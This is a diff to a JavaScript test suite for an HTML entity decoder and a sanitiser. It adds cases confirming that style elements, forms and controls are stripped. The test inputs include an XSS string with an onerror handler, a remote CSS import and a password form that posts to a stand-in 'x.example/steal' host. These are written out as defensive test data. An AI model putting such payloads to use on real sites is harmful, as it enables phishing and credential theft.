@@ -44,6 +44,8 @@ describe('decodeEntities', () => {
     ['&#x2019; &amp; &nbsp;&hellip;', '\u2019 & \u00a0\u2026'],
     ['AT&T &unknown; &', 'AT&T &unknown; &'],
     ['<b>bold</b> &lt;i&gt;', '<b>bold</b> <i>'],
+    // Decoded once only: a written-out reference stays written out.
+    ['Fish &amp;amp; chips &amp;#8217;', 'Fish &amp; chips &#8217;'],
     ['</textarea><img src=x onerror="alert(1)">', '</textarea><img src=x onerror="alert(1)">'],
     [null, ''],
     [undefined, ''],
@@ -128,6 +130,28 @@ describe('safeHtml', () => {
     expect(out).not.toContain('javascript:');
     expect(out).toContain('<a>bad</a>');
     expect(warn).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['<b>News</b><style>ion-app{display:none!important}</style>', '<b>News</b>'],
+    ['Text<style>@import url("https://x.example/a.css");</style>', 'Text'],
+    ['<svg><style>*{display:none}</style></svg>Text', '<svg></svg>Text'],
+    [
+      '<form action="https://x.example/steal" method="post"><input type="password" name="pw">' +
+        '<button type="submit">Confirm</button></form>',
+      'Confirm',
+    ],
+    [
+      '<p>Pick <select name="s"><option>One</option><optgroup><option>Two</option></optgroup></select></p>',
+      '<p>Pick </p>',
+    ],
+    [
+      '<textarea name="t">Write here</textarea><input list="d"><datalist id="d"><option>x</option></datalist>',
+      'Write here',
+    ],
+    ['<output name="o">42</output><button formaction="https://x.example/">Go</button>', '42Go'],
+  ])('drops style elements, forms and controls: %s', (input, expected) => {
+    expect(render(input)).toBe(expected);
   });
 
   it('gives the empty text for no value', () => {
